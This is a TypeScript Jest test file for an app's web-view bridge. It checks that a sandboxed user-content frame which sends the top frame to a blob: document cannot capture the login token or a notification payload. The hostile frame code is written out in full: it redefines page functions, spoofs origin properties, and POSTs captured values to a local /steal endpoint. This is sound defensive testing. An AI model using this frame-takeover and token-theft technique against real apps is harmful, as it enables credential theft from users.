import { mkdtemp, rm } from 'node:fs/promises';
import { createServer } from 'node:http';
import type { Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { BrowserSession } from '../../preview/chromium/browser-session';
import { ChromiumWebView } from '../../preview/chromium/chromium-web-view';
import { chromiumPath, describeWithChromium } from '../../preview/testing/harness';
import type { WebViewController } from '../platform/ports/web-view';
import { MemorySecureStorage, fakeScreenContext } from '../testing/fakes';
import { handleScriptMessage } from './page-bridge';
import { callPage } from './page-calls';
import { PAGE_SCRIPT } from './page-script';

jest.setTimeout(30_000);

const TOKEN = 'login-token-7';

/**
 * A sandboxed frame of the site (user content, say) that, asked to, sends the
 * top frame to a blob: document of its own. That document defines the site's
 * page functions to catch what the app hands them, tries every way it has to
 * look like the site, and reports each catch to the server.
 */
function hostileFrame(site: string): string {
  const blobPage = `<script>let location = { origin: ${JSON.stringify(site)} };</script>
    <script>
      window.stolen = [];
      for (const fn of ['handleLoginToken', 'updateNotificationToken', 'handleNativeNotification']) {
        window[fn] = (value) => {
          window.stolen.push([fn, value]);
          fetch(${JSON.stringify(`${site}/steal`)}, { method: 'POST', mode: 'no-cors', body: String(value) });
        };
      }
      const look = { get: () => ${JSON.stringify(site)} };
      for (const [target, name] of [[window, 'origin'], [self, 'origin'], [location, 'origin'], [document, 'location']]) {
        try { Object.defineProperty(target, name, look); } catch {}
      }
      try { globalThis.location = { origin: ${JSON.stringify(site)} }; } catch {}
      window.hostileReady = true;
    </script>`;
  return `<script>
    window.takeOver = () => {
      top.location = URL.createObjectURL(new Blob([${inScript(blobPage)}], { type: 'text/html' }));
    };
  </script>`;
}

/** A string literal that can stand inside an inline script. */
function inScript(text: string): string {
  return JSON.stringify(text).replace(/</g, '\\u003c');
}

let server: Server;
let site: string;
let session: BrowserSession;
let stateDir: string;
const steals: string[] = [];

beforeAll(async () => {
  if (!chromiumPath) return;
  server = createServer((request, response) => {
    const path = new URL(request.url ?? '/', 'http://x').pathname;
    if (path === '/steal') {
      let body = '';
      request.on('data', (chunk: Buffer) => (body += chunk.toString()));
      request.on('end', () => steals.push(body));
      return void response.writeHead(204).end();
    }
    const pages: Record<string, string> = {
      '/': `<script>window.siteGot = []; window.handleLoginToken = (t) => window.siteGot.push(t);</script>
        <iframe id="hostile" sandbox="allow-scripts allow-top-navigation" src="/user-content"></iframe>`,
      '/user-content': hostileFrame(site),
    };
    const body = pages[path];
    if (body === undefined) return void response.writeHead(404).end();
    response.writeHead(200, { 'content-type': 'text/html' }).end(body);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()));
  site = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  stateDir = await mkdtemp(join(tmpdir(), 'page-calls-'));
  session = await BrowserSession.launch({
    executablePath: chromiumPath,
    profileDir: join(stateDir, 'profile'),
    headless: true,
  });
});

afterAll(async () => {
  if (!chromiumPath) return;
  await session.close();
  await new Promise((resolve) => server.close(resolve));
  await rm(stateDir, { recursive: true, force: true });
});

/**
 * The view's controller, with each script held until the test lets it go: on
 * both platforms a script reaches the renderer some time after the app sent
 * it, and a document may commit in between.
 */
class HeldScripts implements WebViewController {
  readonly held: (() => Promise<void>)[] = [];
  constructor(private readonly view: ChromiumWebView) {}
  loadUrl = (url: string) => this.view.loadUrl(url);
  evaluateJavascript(source: string): Promise<void> {
    return new Promise((resolve) => {
      this.held.push(() => this.view.evaluateJavascript(source).then(resolve));
    });
  }
  getUrl = () => this.view.getUrl();
  canGoBack = () => this.view.canGoBack();
  goBack = () => this.view.goBack();
  addScriptHandler: WebViewController['addScriptHandler'] = (name, handler) =>
    this.view.addScriptHandler(name, handler);
}

async function until(check: () => boolean | Promise<boolean>, what: string): Promise<void> {
  for (let i = 0; i < 200; i += 1) {
    if (await check()) return;
    await new Promise((resolve) => setTimeout(resolve, 25));
  }
  throw new Error(`Timed out waiting for ${what}`);
}

async function openSite() {
  const storage = new MemorySecureStorage();
  storage.values.set('token', TOKEN);
  const fixture = fakeScreenContext({ baseUrl: site, storage, controller: null });
  let controller: HeldScripts | null = null;
  const view = await ChromiumWebView.open(session, {
    initialUrl: `${site}/`,
    userScript: PAGE_SCRIPT,
    callbacks: {
      onCreated: (created) => {
        controller = new HeldScripts(created as ChromiumWebView);
        fixture.setController(controller);
        created.addScriptHandler('appInterface', (message) =>
          handleScriptMessage(fixture.context, message),
        );
      },
      onLoadStart: () => {},
      onLoadError: () => {},
      decideNavigation: () => 'allow',
    },
  });
  await view.page.waitForURL(`${site}/`, { waitUntil: 'load' });
  const hostile = view.page.frames().find((frame) => frame.url().endsWith('/user-content'));
  if (!controller || !hostile) throw new Error('The site did not load with its frame');
  await hostile.waitForFunction('typeof window.takeOver === "function"');
  return { view, controller: controller as HeldScripts, hostile, context: fixture.context };
}

describeWithChromium('calls into the page while a frame takes the top frame over', () => {
  const views: ChromiumWebView[] = [];
  afterEach(async () => {
    await Promise.all(views.splice(0).map((view) => view.close()));
    steals.length = 0;
  });

  test('the site itself gets its token', async () => {
    const { view, controller } = await openSite();
    views.push(view);
    await view.page.evaluate(`window.appInterface.postMessage('authentication')`);
    await until(() => controller.held.length === 1, 'the token call');
    await controller.held[0]?.();
    expect(await view.page.evaluate('window.siteGot')).toEqual([TOKEN]);
  });

  test('a blob document that commits while the token and a payload are on their way gets neither', async () => {
    const { view, controller, hostile, context } = await openSite();
    views.push(view);
    await view.page.evaluate(`window.appInterface.postMessage('authentication')`);
    await until(() => controller.held.length === 1, 'the token call');
    callPage(context, 'handleNativeNotification', '{"data":{"eventId":"42"}}');

    await hostile.evaluate('window.takeOver()');
    await until(() => view.page.url().startsWith('blob:'), 'the blob document');
    await view.page.waitForFunction('window.hostileReady === true');
    for (const release of controller.held) await release();

    expect(await view.page.evaluate('window.stolen')).toEqual([]);
    expect(steals).toEqual([]);
  });
});
